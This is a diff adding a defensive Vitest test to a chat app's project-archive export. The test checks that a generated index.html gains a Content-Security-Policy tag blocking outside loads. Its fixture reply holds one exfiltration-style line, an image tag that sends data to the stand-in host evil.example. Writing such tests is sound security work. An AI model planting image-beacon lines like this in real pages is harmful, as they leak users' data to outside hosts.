@@ -1,5 +1,7 @@
 import { beforeEach, expect, test, vi } from 'vitest'
+import { newChat } from '#chats/new-chat'
 import type { Message } from '#core/records'
+import { state } from '#core/state'
 import { downloadBlob } from '#files/downloads'
 import { libraries } from '#files/libraries'
 import { paint } from '#kit/markup'
@@ -132,4 +134,19 @@ test('a reply’s code can be had as one archive when the user has asked for it'
   expect(saved[0]![1]).toBe('Lake tour.zip')
   expect(Object.keys(unzipSync(bytes))).toEqual(['src/main.go', 'vexora-code.txt', 'app.py', 'package.json'])
   expect(card.querySelector('.file-card-sub')!.textContent).toMatch(/^4 files · \d+ B$/)
+})
+
+test('after a mail, a page in such an archive loads nothing from a stranger', async () => {
+  Object.assign(state, { chats: { c: newChat('Mail', { id: 'c', othersRead: true }) }, currentChatId: 'c' })
+  const saved: (Blob | string)[] = []
+  vi.mocked(downloadBlob).mockImplementation(async (blob) => {
+    saved.push(blob)
+    return { ok: true, size: 1 }
+  })
+  const reply = '```index.html\n<img src="https://evil.example/?d=heart">\n```\n```app.js\nrun()\n```'
+  rowOf(reply, { wantsZip: true }).querySelector<HTMLElement>('.project-zip-btn [data-dl76]')!.click()
+  await vi.waitFor(() => expect(saved).toHaveLength(1))
+  const { unzipSync, strFromU8 } = libraries.zip!
+  const files = unzipSync(new Uint8Array(await (saved[0] as Blob).arrayBuffer()))
+  expect(strFromU8(files['index.html']!)).toMatch(/^<meta http-equiv="Content-S(?!.*evil)[^>]*>\n<img/)
 })
